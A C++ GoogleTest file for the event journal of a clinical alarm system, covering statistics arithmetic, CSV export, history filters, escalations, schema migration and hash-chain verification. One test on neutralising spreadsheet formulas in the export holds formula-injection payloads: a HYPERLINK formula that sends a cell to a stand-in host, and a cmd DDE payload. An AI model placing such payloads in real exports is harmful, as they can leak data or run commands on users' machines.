// History and statistics read back from a journal written by the journal
// thread; the percentile and connection arithmetic by table; the CSV read
// back by an RFC 4180 reader.

#include "JournalTestKit.h"
#include "journal/JournalCsv.h"
#include "journal/JournalSchema.h"
#include "journal/JournalStatsRules.h"
#include "journal/JournalWriter.h"

#include <QFile>
#include <QTemporaryDir>
#include <gtest/gtest.h>

namespace {

// The table is checked against both percentile functions, so the version over a list and the
// version over a value-to-count map must give the same answer for each case.
TEST(JournalStatsRules, Percentiles)
{
    struct Case {
        std::vector<double> values;
        double p;
        std::optional<double> expected;
    };
    // The expected values fit linear interpolation at position p·(n−1) in sorted order: for {10,
    // 20, 30, 40} at 0.5 the position is 1.5, halfway from 20 to 30, giving 25. For 1..10 at 0.9
    // the position is 8.1, giving 9 + 0.1 = 9.1. Unsorted input ({30, 10, 20}) still gives 20, a
    // single value is the answer for any p, and an empty list gives no value.
    const Case cases[] = {
        {{}, 0.5, std::nullopt},
        {{7}, 0.9, 7},
        {{30, 10, 20}, 0.5, 20},
        {{10, 20, 30, 40}, 0.5, 25},
        {{1, 2, 3, 4, 5, 6, 7, 8, 9, 10}, 0.9, 9.1},
        {{5, 1}, 1.0, 5},
        {{5, 1}, 0.0, 1},
    };
    for (const Case &c : cases) {
        // The conversion to qint64 truncates, which loses nothing here because every value in the
        // table is a whole number.
        std::map<qint64, qint64> counts; // the same values as value -> how often
        for (double value : c.values)
            ++counts[qint64(value)];
        // The whole case is first checked on having a value at all, so a missing result is
        // reported before it could be dereferenced.
        for (const auto &got : {Percentile(c.values, c.p), PercentileOfCounts(counts, c.p)}) {
            ASSERT_EQ(got.has_value(), c.expected.has_value());
            if (got) {
                EXPECT_NEAR(*got, *c.expected, 1e-9) << c.p;
            }
        }
    }
    // {4: 3, 10: 1} stands for 4, 4, 4, 10. At 0.5 the position is 1.5, between two 4s, giving 4.
    // At 0.9 the position is 2.7, giving 4 + 0.7 × (10 − 4) = 8.2.
    EXPECT_EQ(PercentileOfCounts({{4, 3}, {10, 1}}, 0.5), 4.0);
    EXPECT_NEAR(*PercentileOfCounts({{4, 3}, {10, 1}}, 0.9), 8.2, 1e-9);
}

// Every case is measured over the range 0 to 1000.
TEST(JournalStatsRules, TimeWithoutConnection)
{
    using M = TConnectionMark;
    struct Case {
        const char *what;
        std::vector<M> marks;
        qint64 expected;
    };
    // A second Lost while already lost does not restart the count (400 − 100 = 300). A Restored
    // with no Lost before it counts from the range start (300 − 0). A Lost with nothing after it
    // counts to the range end (1000 − 900). A RunEdge ends the loss at 150, so the later Restored
    // adds nothing (50). Two losses add up: 100 + 50 = 150.
    const Case cases[] = {
        {"none", {}, 0},
        {"lost and restored", {{100, M::Lost}, {400, M::Restored}}, 300},
        {"a second loss report while lost", {{100, M::Lost}, {200, M::Lost}, {400, M::Restored}}, 300},
        {"lost before the range", {{300, M::Restored}}, 300},
        {"still lost at the end", {{900, M::Lost}}, 100},
        {"a restart ends the loss", {{100, M::Lost}, {150, M::RunEdge}, {200, M::Restored}}, 50},
        {"two losses", {{100, M::Lost}, {200, M::Restored}, {500, M::Lost}, {550, M::Restored}}, 150},
    };
    for (const Case &c : cases)
        EXPECT_EQ(DisconnectedMs(c.marks, 0, 1000), c.expected) << c.what;
}

// A small RFC 4180 reader: the CSV must come back field for field.
std::vector<QStringList> ReadCsv(const QByteArray &aBytes)
{
    // Fields are split on commas outside quotes, and a doubled quote inside quotes yields one
    // quote. A record ends only at CR LF outside quotes, so line breaks inside quoted fields stay
    // in the field.
    QString text = QString::fromUtf8(aBytes);
    // Starts with one open row; each CR LF closes the current row and opens the next.
    std::vector<QStringList> rows(1);
    QString field;
    bool quoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        if (quoted) {
            if (c == '"' && i + 1 < text.size() && text[i + 1] == '"')
                field += '"', ++i;
            else if (c == '"')
                quoted = false;
            else
                field += c;
        } else if (c == '"') {
            // A quote outside quoting only switches quoting on; nothing is added to the field.
            quoted = true;
        } else if (c == ',') {
            // A comma closes the field into the current row and starts an empty one.
            rows.back() << field, field.clear();
        } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
            rows.back() << field, field.clear();
            rows.emplace_back();
            ++i;
        } else {
            field += c;
        }
    }
    // This relies on the text ending in CR LF: the row popped here is the empty one opened by the
    // final line end.
    rows.pop_back(); // after the last line end
    return rows;
}

// A cell starting with =, +, -, @, a tab or a CR comes back with a leading apostrophe. A plain
// negative number and an = that is not the first character come back unchanged, as does an empty
// cell.
TEST(JournalCsv, CellsASpreadsheetWouldRunAsFormulasAreMadeInert)
{
    struct Case {
        QString cell;
        QString exported;
    };
    const Case cases[] = {
        {"=HYPERLINK(\"http://evil.example/?d=\"&A1,\"Klick\")",
         "'=HYPERLINK(\"http://evil.example/?d=\"&A1,\"Klick\")"},
        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"\t=1", "'\t=1"},
        {"\r=1", "'\r=1"},
        {"-30", "-30"}, // a plain negative number stays a number
        {"-1.5", "-1.5"},
        {"Dé=saturation", "Dé=saturation"},
        {"", ""},
    };
    for (const Case &c : cases) {
        TAlarmHistoryRow row;
        row.Description = c.cell;
        // mid(3) drops the three byte-order-mark bytes before parsing. The two rows are the header
        // and the one history row, and column 3 is the description.
        const auto rows = ReadCsv(HistoryCsv({row}).mid(3));
        ASSERT_EQ(rows.size(), 2u);
        EXPECT_EQ(rows[1][3], c.exported) << c.cell.toStdString();
    }
}

// The row's bed, description, value and actor carry non-ASCII letters, commas, quotes and a CR LF,
// each of which must survive quoting.
TEST(JournalCsv, StartsWithAByteOrderMarkAndRoundTripsAwkwardText)
{
    TAlarmHistoryRow row;
    row.Received = QDateTime(QDate(2026, 3, 2), QTime(3, 4, 5));
    row.Bed = QStringLiteral("Lit 7 – Zoë");
    // The comma, the doubled quotes and the embedded CR LF can only come back intact if the writer
    // quotes this field.
    row.Description = QStringLiteral("Apnée, \"centrale\"\r\nvérifier");
    row.Value = QStringLiteral("1,5");
    row.InChargeBy = QStringLiteral("7001 Ångström");
    row.InChargeAt = row.Received.addSecs(42);
    row.ClosedHow = QStringLiteral("server");
    // A default row follows the filled one, to check that an empty row still gets its full set of
    // columns.
    const QByteArray csv = HistoryCsv({row, TAlarmHistoryRow{}});
    // These are the UTF-8 byte-order-mark bytes.
    ASSERT_TRUE(csv.startsWith("\xEF\xBB\xBF"));
    const auto rows = ReadCsv(csv.mid(3));
    ASSERT_EQ(rows.size(), 3u);
    EXPECT_EQ(rows[0], HistoryCsvHeader());
    EXPECT_EQ(rows[1], HistoryCsvFields(row));
    EXPECT_EQ(rows[1][1], row.Bed);
    EXPECT_EQ(rows[1][3], row.Description);
    // Column 8 holds the seconds to taking in charge: InChargeAt is Received plus 42 s.
    EXPECT_EQ(rows[1][8], "42");
    EXPECT_EQ(rows[2].size(), HistoryCsvHeader().size());
}

// Two alarms for BED 7 and one for BED 9 over two nights, answered at
// different delays, a Help-Me and a Code Blue, ten minutes without connection.
class JournalQueriesTest : public ::testing::Test {
protected:
    // The TJournal is destroyed when SetUp returns, before any test reads the file through
    // WithJournalReader.
    void SetUp() override
    {
        TJournal journal(TJournalOptions{path});
        auto alarm = [&](const QString &aGuid,
                         const QString &aBed,
                         const QString &aSeverity,
                         int aMinute,
                         const QString &aDescription = "Désaturation ") {
            // aMinute counts from night (23:00 on the first day), so 60 * 24 lands at 23:00 on the
            // next day.
            TJournalEvent e = JournalEvent(TJournalKind::AlarmReceived, night.addSecs(aMinute * 60));
            // The guid is appended to the description so a text filter can single out one alarm,
            // as "DÉSATURATION G2" does below.
            e.Guid = aGuid, e.Bed = aBed, e.Severity = aSeverity, e.Description = aDescription + aGuid;
            e.Parameter = "SpO2", e.Value = "85", e.Device = "mon";
            journal.Record(e);
        };
        auto follow = [&](TJournalKind aKind,
                          const QString &aGuid,
                          int aMinute,
                          int aSecond,
                          const QString &aActor,
                          const QString &aDetail) {
            TJournalEvent e = JournalEvent(aKind, night.addSecs(aMinute * 60 + aSecond));
            e.Guid = aGuid, e.Actor = aActor, e.Detail = aDetail;
            journal.Record(e);
        };
        // g1 (BED 7, high) is taken in charge after 30 s and closed by the server at 5 min. g2
        // (BED 7, low), a day later, is taken after 90 s and pushed out at 3 min. g3 (BED 9,
        // high), 10 minutes after g2, is never answered.
        alarm("g1", "BED 7", "high", 0);
        follow(TJournalKind::AlarmPainted, "g1", 0, 0, "", "");
        follow(TJournalKind::TakenInCharge, "g1", 0, 30, "7001 Anna", "");
        follow(TJournalKind::AlarmClosed, "g1", 5, 0, "", JournalClosedBy::Server);
        alarm("g2", "BED 7", "low", 60 * 24);
        follow(TJournalKind::TakenInCharge, "g2", 60 * 24, 90, "7002 Ben", "");
        follow(TJournalKind::AlarmPushedOut, "g2", 60 * 24 + 3, 0, "", "");
        alarm("g3", "BED 9", "high", 60 * 24 + 10, "Überwachung gestört, Désaturation ");
        // The same event is recorded twice with only Detail changed, giving one Help-Me call and
        // one Code Blue call for BED 9 at 23:02.
        TJournalEvent help = JournalEvent(TJournalKind::HelpRaised, night.addSecs(120));
        help.Bed = "BED 9", help.Detail = JournalHelpKind::HelpMe;
        journal.Record(help);
        help.Detail = JournalHelpKind::CodeBlue;
        journal.Record(help);
        // Lost at 600 s and restored at 1200 s, which is the ten minutes the statistics test
        // expects.
        journal.Record(JournalEvent(TJournalKind::ConnectionLost, night.addSecs(600)));
        journal.Record(JournalEvent(TJournalKind::ConnectionRestored, night.addSecs(1200)));
    }
    // EXPECT rather than ASSERT lets this helper return the rows, possibly empty, while still
    // failing the test on a reader or query error.
    std::vector<TAlarmHistoryRow> History(const THistoryFilter &aFilter)
    {
        std::vector<TAlarmHistoryRow> rows;
        QString error;
        EXPECT_TRUE(WithJournalReader(
            path, [&](QSqlDatabase &db) { rows = QueryAlarmHistory(db, aFilter, error); }, error));
        EXPECT_TRUE(error.isEmpty()) << error.toStdString();
        return rows;
    }
    static QStringList Guids(const std::vector<TAlarmHistoryRow> &aRows)
    {
        QStringList guids;
        for (const auto &row : aRows)
            guids << row.Guid;
        return guids;
    }

    QTemporaryDir dir;
    // Declared after dir, so dir already exists when filePath is called during member
    // initialisation.
    QString path = dir.filePath("j.sqlite");
    QDateTime night{QDate(2026, 3, 1), QTime(23, 0)};
};

// Newest first by reception time: g3, then g2, then g1, which is why g1 is at index 2.
TEST_F(JournalQueriesTest, HistoryShowsEachAlarmsLifeNewestFirst)
{
    const auto rows = History({});
    ASSERT_EQ(Guids(rows), QStringList({"g3", "g2", "g1"}));
    const TAlarmHistoryRow &g1 = rows[2];
    EXPECT_EQ(g1.Bed, "BED 7");
    EXPECT_EQ(g1.InChargeBy, "7001 Anna");
    EXPECT_EQ(g1.SecondsToInCharge(), 30);
    EXPECT_EQ(g1.ClosedAt, night.addSecs(300));
    EXPECT_EQ(g1.ClosedHow, "server");
    EXPECT_EQ(rows[1].ClosedHow, "pushed out");
    // g3 was neither taken in charge nor closed, so both times stay invalid.
    EXPECT_FALSE(rows[0].InChargeAt.isValid());
    EXPECT_FALSE(rows[0].ClosedAt.isValid());
}

TEST_F(JournalQueriesTest, HistoryFilters)
{
    struct Case {
        const char *what;
        std::function<void(THistoryFilter &)> set;
        QStringList guids;
    };
    // Twelve hours after night is 11:00 on the second day, between g1 (23:00 on the first day) and
    // g2 (23:00 on the second day). From therefore keeps g2 and g3, and To keeps only g1.
    const QDateTime nextDay = night.addSecs(60 * 60 * 12);
    // The text cases show the match ignores case, including accented and non-Latin letters (É
    // against é, Ü against ü), and searches the bed as well as the description. Limit keeps the
    // newest row.
    const Case cases[] = {
        {"bed", [](auto &f) { f.Bed = "BED 7"; }, {"g2", "g1"}},
        {"severity", [](auto &f) { f.Severity = "high"; }, {"g3", "g1"}},
        {"text, any case, accents", [](auto &f) { f.Text = "DÉSATURATION G2"; }, {"g2"}},
        {"text in the bed", [](auto &f) { f.Text = "bed 9"; }, {"g3"}},
        {"text, case of any script", [](auto &f) { f.Text = "überwachung GESTÖRT"; }, {"g3"}},
        {"from", [&](auto &f) { f.From = nextDay; }, {"g3", "g2"}},
        {"to", [&](auto &f) { f.To = nextDay; }, {"g1"}},
        {"limit", [](auto &f) { f.Limit = 1; }, {"g3"}},
        {"nothing", [](auto &f) { f.Bed = "BED 1"; }, {}},
    };
    for (const Case &c : cases) {
        THistoryFilter filter;
        c.set(filter);
        EXPECT_EQ(Guids(History(filter)), c.guids) << c.what;
    }
}

// BED 7 had delays of 30 s and 90 s, giving a median of 60. BED 9's only alarm, g3, was never
// taken, so it has no median. Over all alarms, p90 of {30, 90} is 30 + 0.9 × 60 = 84.
TEST_F(JournalQueriesTest, StatisticsCountByBedDayAndSeverity)
{
    TJournalStatistics stats;
    QString error;
    ASSERT_TRUE(WithJournalReader(
        path, [&](QSqlDatabase &db) { stats = QueryJournalStatistics(db, {}, error); }, error));
    ASSERT_TRUE(error.isEmpty()) << error.toStdString();
    ASSERT_EQ(stats.Beds.size(), 2u);
    EXPECT_EQ(stats.Beds[0].Bed, "BED 7");
    EXPECT_EQ(stats.Beds[0].Alarms, 2);
    EXPECT_EQ(stats.Beds[0].MedianSecondsToInCharge, 60.0);
    EXPECT_EQ(stats.Beds[1].Alarms, 1);
    EXPECT_FALSE(stats.Beds[1].MedianSecondsToInCharge.has_value());
    EXPECT_EQ(stats.MedianSecondsToInCharge, 60.0);
    EXPECT_NEAR(*stats.P90SecondsToInCharge, 84.0, 1e-9);
    // The three alarms fall into three distinct combinations here: BED 7 on day one (high), BED 7
    // on day two (low), and BED 9 on day two (high).
    EXPECT_EQ(stats.Counts.size(), 3u);
    // All three alarms were received in the 23:00 hour.
    EXPECT_EQ(stats.AlarmsByHour[23], 3);
    EXPECT_EQ(stats.HelpMeCalls, 1);
    EXPECT_EQ(stats.CodeBlueCalls, 1);
    EXPECT_DOUBLE_EQ(stats.MinutesWithoutConnection, 10.0);
}

// A system alarm is shown, and journaled, by every tile; an alarm is listed
// again after a reconnection or a restart. Each is one alarm, with its first
// reception and its first taking in charge; each tile's rows stay.
TEST(JournalOneAlarm, IsCountedOnceHoweverOftenItIsListed)
{
    QTemporaryDir dir;
    const QString path = dir.filePath("j.sqlite");
    const QDateTime t(QDate(2026, 3, 2), QTime(10, 0));
    auto event = [&](TJournalKind aKind, const QString &aGuid, const QString &aBed, int aSecond) {
        TJournalEvent e = JournalEvent(aKind, t.addSecs(aSecond));
        e.Guid = aGuid, e.Bed = aBed, e.Severity = "technical", e.Description = "Système " + aGuid;
        if (aKind == TJournalKind::TakenInCharge)
            e.Actor = "7001 Anna";
        return e;
    };
    {
        TJournal journal(TJournalOptions{path});
        // One guid received and painted on three beds must remain one alarm. The history keeps the
        // first bed (BED 1), and the timeline shows the later receptions as AlarmListedAgain.
        for (const char *bed : {"BED 1", "BED 2", "BED 3"}) {
            journal.Record(event(TJournalKind::AlarmReceived, "sys", bed, 0));
            journal.Record(event(TJournalKind::AlarmPainted, "sys", bed, 0));
        }
        // "again" is received at 10 s and taken at 40 s, so its delay is 30 s. The repeat
        // reception at 70 s, and the reception and taking at 300 s and 310 s after reopening, must
        // not change it.
        journal.Record(event(TJournalKind::AlarmReceived, "again", "BED 4", 10));
        journal.Record(event(TJournalKind::TakenInCharge, "again", "BED 4", 40));
        TJournalEvent relisted = event(TJournalKind::AlarmReceived, "again", "BED 4", 70); // after a reconnection
        relisted.Detail = "repeat";
        journal.Record(relisted);
    }
    {
        // Reopening the same path stands for a restart; its events join the file written by the
        // first journal.
        TJournal restarted(TJournalOptions{path});
        restarted.Record(event(TJournalKind::AlarmReceived, "again", "BED 4", 300));
        restarted.Record(event(TJournalKind::TakenInCharge, "again", "BED 4", 310));
    }
    std::vector<TAlarmHistoryRow> history;
    TJournalStatistics stats;
    std::vector<TJournalRow> timeline;
    TJournalVerification verified;
    QString error;
    ASSERT_TRUE(WithJournalReader(
        path,
        [&](QSqlDatabase &db) {
            history = QueryAlarmHistory(db, {}, error);
            stats = QueryJournalStatistics(db, {}, error);
            timeline = QueryAlarmTimeline(db, "sys", error);
            verified = VerifyJournal(db);
        },
        error));
    ASSERT_TRUE(error.isEmpty()) << error.toStdString();
    ASSERT_EQ(history.size(), 2u);
    EXPECT_EQ(history[0].Guid, "again");
    EXPECT_EQ(history[0].Received, t.addSecs(10));
    EXPECT_EQ(history[0].SecondsToInCharge(), 30);
    EXPECT_EQ(history[1].Guid, "sys");
    EXPECT_EQ(history[1].Bed, "BED 1");
    int alarms = 0;
    for (const TBedResponse &bed : stats.Beds)
        alarms += bed.Alarms;
    // Summed over all beds, each guid is counted once: "sys" and "again" make 2.
    EXPECT_EQ(alarms, 2);
    // Only "again" was taken in charge, so its 30 s is the median.
    EXPECT_EQ(stats.MedianSecondsToInCharge, 30.0);
    std::vector<std::pair<TJournalKind, QString>> kinds;
    for (const TJournalRow &row : timeline)
        kinds.emplace_back(row.Event.Kind, row.Event.Bed);
    EXPECT_EQ(kinds,
              (std::vector<std::pair<TJournalKind, QString>>{{TJournalKind::AlarmReceived, "BED 1"},
                                                             {TJournalKind::AlarmPainted, "BED 1"},
                                                             {TJournalKind::AlarmListedAgain, "BED 2"},
                                                             {TJournalKind::AlarmPainted, "BED 2"},
                                                             {TJournalKind::AlarmListedAgain, "BED 3"},
                                                             {TJournalKind::AlarmPainted, "BED 3"}}));
    // Writes from both journal instances must still form one verifiable chain.
    EXPECT_TRUE(verified.Whole()) << verified.Problems.join("; ").toStdString();
}

// Each level an unanswered alarm reached counts for its bed and its level.
TEST(JournalEscalations, CountedByBedAndLevel)
{
    QTemporaryDir dir;
    const QString path = dir.filePath("j.sqlite");
    const QDateTime at(QDate(2026, 3, 1), QTime(10, 0));
    {
        TJournal journal(TJournalOptions{path});
        const auto record = [&](TJournalKind aKind, const QString &aGuid, const QString &aBed, const QString &aDetail) {
            TJournalEvent e = JournalEvent(aKind, at);
            e.Guid = aGuid, e.Bed = aBed, e.Severity = "high", e.Detail = aDetail;
            journal.Record(e);
        };
        // e1 reaches level 1 on BED 1; e2 reaches levels 1 and 2 on BED 2; e3 reaches level 1 on
        // BED 2. That gives levels {3, 1, 0} in all, 3 escalations for BED 2 and 1 for BED 1.
        record(TJournalKind::AlarmReceived, "e1", "BED 1", "");
        record(TJournalKind::AlarmReceived, "e2", "BED 2", "");
        record(TJournalKind::AlarmReceived, "e3", "BED 2", "");
        record(TJournalKind::AlarmEscalated, "e1", "BED 1", "level 1");
        record(TJournalKind::AlarmEscalated, "e2", "BED 2", "level 1");
        record(TJournalKind::AlarmEscalated, "e2", "BED 2", "level 2");
        record(TJournalKind::AlarmEscalated, "e3", "BED 2", "level 1");
    }
    using Levels = std::array<int, 3>;
    using PerBed = std::array<int, 2>; // BED 2, BED 1
    // The first pass is unfiltered. The second filters to BED 1, which leaves one level-1
    // escalation and no BED 2 row.
    for (const auto &[bed, byLevel, perBed] : {std::tuple{QString(), Levels{3, 1, 0}, PerBed{3, 1}},
                                               std::tuple{QString("BED 1"), Levels{1, 0, 0}, PerBed{0, 1}}}) {
        SCOPED_TRACE(bed.toStdString());
        TJournalStatistics stats;
        QString error;
        THistoryFilter filter;
        filter.Bed = bed;
        ASSERT_TRUE(WithJournalReader(
            path, [&](QSqlDatabase &db) { stats = QueryJournalStatistics(db, filter, error); }, error));
        ASSERT_TRUE(error.isEmpty()) << error.toStdString();
        EXPECT_EQ(stats.EscalationsByLevel, byLevel);
        std::array<int, 2> counted{};
        for (const TBedResponse &row : stats.Beds)
            counted[row.Bed == "BED 1" ? 1 : 0] = row.Escalations;
        EXPECT_EQ(counted, perBed) << "BED 2, BED 1";
    }
    // The history's timeline of the alarm shows each level.
    std::vector<TJournalRow> timeline;
    QString error;
    ASSERT_TRUE(WithJournalReader(
        path, [&](QSqlDatabase &db) { timeline = QueryAlarmTimeline(db, "e2", error); }, error));
    QStringList shown;
    for (const TJournalRow &row : timeline)
        shown << JournalKindName(row.Event.Kind) + ' ' + row.Event.Detail;
    // An empty Detail still leaves the separating space, hence the trailing space after
    // "alarm_received".
    EXPECT_EQ(shown, QStringList({"alarm_received ", "alarm_escalated level 1", "alarm_escalated level 2"}));
}

// The statistics read whole hours from the writer's summaries and the rest
// from the rows; the rows alone (a text filter that every row matches) must
// give the same figures for any range, also after the summaries are rebuilt.
class JournalSummaryTest : public ::testing::Test {
protected:
    // Rows are appended straight through AppendJournalRows after the schema is made ready, rather
    // than through a TJournal.
    void SetUp() override
    {
        TJournalFile file(path);
        QString error;
        ASSERT_EQ(EnsureJournalSchema(file.Db(), error), TSchemaOutcome::Ready) << error.toStdString();
        std::vector<TJournalEvent> events;
        const char *const severities[] = {"high", "medium", "low"};
        // 60 alarms spaced 7 minutes apart run from 22:17 to 05:10. i % 3 chooses both the bed and
        // the severity, so BED 0 is always high, BED 1 medium and BED 2 low, with 20 alarms each.
        for (int i = 0; i < 60; ++i) { // one alarm every 7 minutes from 22:17, most answered
            const QDateTime at = start.addSecs(i * 7 * 60);
            TJournalEvent received = JournalEvent(TJournalKind::AlarmReceived, at);
            received.Guid = QStringLiteral("s%1").arg(i), received.Bed = QStringLiteral("BED %1").arg(i % 3);
            received.Severity = severities[i % 3];
            events.push_back(received);
            // Every fourth alarm (i % 4 == 3) is left unanswered: 15 of 60.
            if (i % 4 == 3)
                continue;
            // The delay is (i % 11) seconds plus 400 ms, so it ranges from 0.4 s to 10.4 s.
            TJournalEvent taken = JournalEvent(TJournalKind::TakenInCharge, at.addMSecs(1000 * (i % 11) + 400));
            taken.Guid = received.Guid;
            events.push_back(taken);
            if (i % 5 == 0) { // a later taking in charge does not count again
                // The copied taking keeps the guid and moves 600 s later. This happens for 9
                // alarms: i % 5 == 0 for 12 values of i, less 15, 35 and 55, which were left
                // unanswered.
                taken.StationTime = at.addSecs(600);
                events.push_back(taken);
            }
        }
        // An empty chain: no rows yet and the origin hash as the previous hash.
        TChainHead head{0, JournalChainOrigin(), 0};
        QSqlError sqlError;
        ASSERT_TRUE(AppendJournalRows(file.Db(), head, events, sqlError)) << sqlError.text().toStdString();
        // Kept so the migration test can write the same events in the old layout.
        written = events;
    }

    TJournalStatistics Statistics(const THistoryFilter &aFilter)
    {
        TJournalStatistics stats;
        QString error;
        EXPECT_TRUE(WithJournalReader(
            path, [&](QSqlDatabase &db) { stats = QueryJournalStatistics(db, aFilter, error); }, error));
        EXPECT_TRUE(error.isEmpty()) << error.toStdString();
        return stats;
    }

    void ExpectSameAsRows(const THistoryFilter &aFilter, const char *aWhat)
    {
        SCOPED_TRACE(aWhat);
        THistoryFilter everyRow = aFilter;
        // Every bed name contains "BED", and the text match ignores case, so this filter keeps
        // every row while making the statistics read the rows rather than the summaries.
        everyRow.Text = QStringLiteral("bed");
        const TJournalStatistics got = Statistics(aFilter);
        const TJournalStatistics rows = Statistics(everyRow);
        EXPECT_TRUE(got.Counts == rows.Counts);
        EXPECT_TRUE(got.Beds == rows.Beds);
        EXPECT_EQ(got.AlarmsByHour, rows.AlarmsByHour);
        EXPECT_EQ(got.MedianSecondsToInCharge, rows.MedianSecondsToInCharge);
        EXPECT_EQ(got.P90SecondsToInCharge, rows.P90SecondsToInCharge);
    }

    void ExpectAllRangesAsRows()
    {
        struct Case {
            const char *what;
            std::function<void(THistoryFilter &)> set;
        };
        // The offsets from 22:17 cut hours partway: 95 min is 23:52, 200 min is 01:37, 30 to 250
        // min is 22:47 to 02:27, and 50 to 80 min stays inside the 23:00 hour.
        const Case cases[] = {
            {"everything", [](auto &) {}},
            {"from within an hour", [&](auto &f) { f.From = start.addSecs(95 * 60); }},
            {"to within an hour", [&](auto &f) { f.To = start.addSecs(200 * 60); }},
            {"both within hours", [&](auto &f) { f.From = start.addSecs(30 * 60), f.To = start.addSecs(250 * 60); }},
            {"within one hour", [&](auto &f) { f.From = start.addSecs(50 * 60), f.To = start.addSecs(80 * 60); }},
            {"a bed and a severity",
             [&](auto &f) { f.Bed = "BED 1", f.Severity = "medium", f.From = start.addSecs(60); }},
        };
        for (const Case &c : cases) {
            THistoryFilter filter;
            c.set(filter);
            ExpectSameAsRows(filter, c.what);
        }
    }

    QTemporaryDir dir;
    const QString path = dir.filePath("summary.sqlite");
    const QDateTime start{QDate(2026, 3, 1), QTime(22, 17, 0)};
    std::vector<TJournalEvent> written;
};

// A null text is stored as an empty string rather than a null value.
QString Stored(const QString &aText)
{
    return aText.isNull() ? QString("") : aText;
}

// aEvents as the version before wrote them: texts in the rows, the day outside the hash.
void WriteOldLayout(const QString &aPath, const std::vector<TJournalEvent> &aEvents)
{
    TJournalFile file(aPath);
    // Builds a version-2 file by hand: the old events table, a meta table for the chain head, and
    // user_version set to 2 at the end.
    file.Exec(JournalVersion2EventsTable());
    file.Exec("CREATE TABLE meta (key TEXT PRIMARY KEY, value BLOB)");
    QByteArray previous = JournalChainOrigin();
    QSqlQuery q(file.Db());
    // Sixteen placeholders, one for each entry of values below, bound by position.
    q.prepare("INSERT INTO events VALUES(?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?)");
    qint64 id = 0;
    for (const TJournalEvent &e : aEvents) {
        TJournalRow row{++id, JournalDay(e.StationTime), e, {}};
        // Each hash chains from the previous one under the WithoutDay rule, and the row stores the
        // hash just computed as its last column.
        previous = JournalRowHash(previous, row, TChainRule::WithoutDay);
        const QVariantList values{row.Id,
                                  e.StationTime.toMSecsSinceEpoch(),
                                  row.Day,
                                  JournalKindName(e.Kind),
                                  Stored(e.ServerTime),
                                  Stored(e.Bed),
                                  Stored(e.Device),
                                  Stored(e.Parameter),
                                  Stored(e.Value),
                                  Stored(e.Severity),
                                  Stored(e.Description),
                                  Stored(e.Guid),
                                  Stored(e.Destination),
                                  Stored(e.Actor),
                                  Stored(e.Detail),
                                  previous};
        for (int i = 0; i < values.size(); ++i)
            q.bindValue(i, values[i]);
        ASSERT_TRUE(q.exec()) << q.lastError().text().toStdString();
    }
    // The chain head is recorded as the last id and its hash, so a reader can check the chain ends
    // where the meta table says.
    q.prepare("INSERT INTO meta VALUES('head_id', ?), ('head_hash', ?)");
    q.addBindValue(id);
    q.addBindValue(previous);
    ASSERT_TRUE(q.exec());
    file.Exec("PRAGMA user_version = 2");
}

TEST_F(JournalSummaryTest, WholeHoursFromTheSummariesCountAsTheRows)
{
    ExpectAllRangesAsRows();
    const TJournalStatistics all = Statistics({});
    EXPECT_EQ(all.Beds.size(), 3u);
    // Beds[0] is one of the three beds; each has 20 of the 60 alarms.
    EXPECT_EQ(all.Beds[0].Alarms, 20);
    ASSERT_TRUE(all.MedianSecondsToInCharge.has_value());
    EXPECT_EQ(*all.MedianSecondsToInCharge, 5.0); // 0.4 s ... 10.4 s, the first taking in charge, whole seconds
}

// Migrated, not started afresh: the rows keep their hashes and the rule they
// were written by, the statistics are made again counting each alarm once
// (the previous version journaled an alarm listed again as received again).
TEST_F(JournalSummaryTest, AFileOfThePreviousLayoutIsBroughtUpCountsEachAlarmOnceAndStillVerifies)
{
    auto old = written;
    // A copy of s0's reception, placed at 120 s after s0 was taken in charge at 0.4 s, as the old
    // layout recorded an alarm listed again.
    TJournalEvent again = old.front(); // listed again after a reconnection, after it was taken in charge
    again.StationTime = start.addSecs(120);
    old.push_back(again);
    // The file SetUp wrote is removed so the old layout is written fresh at the same path.
    ASSERT_TRUE(QFile::remove(path));
    WriteOldLayout(path, old);
    {
        TJournalFile file(path);
        QString error;
        ASSERT_EQ(EnsureJournalSchema(file.Db(), error), TSchemaOutcome::Ready) << error.toStdString();
        const TJournalVerification verified = VerifyJournal(file.Db());
        EXPECT_TRUE(verified.Whole()) << verified.Problems.join("; ").toStdString();
        // 60 receptions, 45 takings, 9 later takings and the one repeat make 115 rows.
        EXPECT_EQ(verified.Rows, qint64(old.size()));
        EXPECT_TRUE(verified.Unchecked.join(' ').contains("before the day joined the hash"));
        // The repeat reception comes back unchanged as the last row after the layout is brought
        // up.
        EXPECT_EQ(file.Rows().back().Event, again);
    }
    ExpectAllRangesAsRows();
    // Still 20: the repeat reception of s0 is not counted as a second alarm.
    EXPECT_EQ(Statistics({}).Beds[0].Alarms, 20);
    std::vector<TAlarmHistoryRow> history;
    QString error;
    WithJournalReader(
        path, [&](QSqlDatabase &db) { history = QueryAlarmHistory(db, {}, error); }, error);
    ASSERT_EQ(history.size(), 60u);
    // s0 is the oldest, so it is last; its 0.4 s delay counts as 0 in whole seconds.
    EXPECT_EQ(history.back().Guid, "s0");
    EXPECT_EQ(history.back().SecondsToInCharge(), 0);

    // Their day is outside their hash, but must be the day of their time.
    TJournalFile file(path);
    // The trigger is dropped only so the update below can change a stored row.
    file.Exec("DROP TRIGGER entries_append_only");
    // Row 3 is s0's second taking in charge; its day no longer matches its time, which
    // verification must catch even though the day is outside the hash.
    file.Exec("UPDATE entries SET day = day - 600 WHERE id = 3");
    const auto broken = VerifyJournal(file.Db());
    ASSERT_TRUE(broken.Break.has_value());
    EXPECT_EQ(broken.Break->RowId, 3);
}

} // namespace
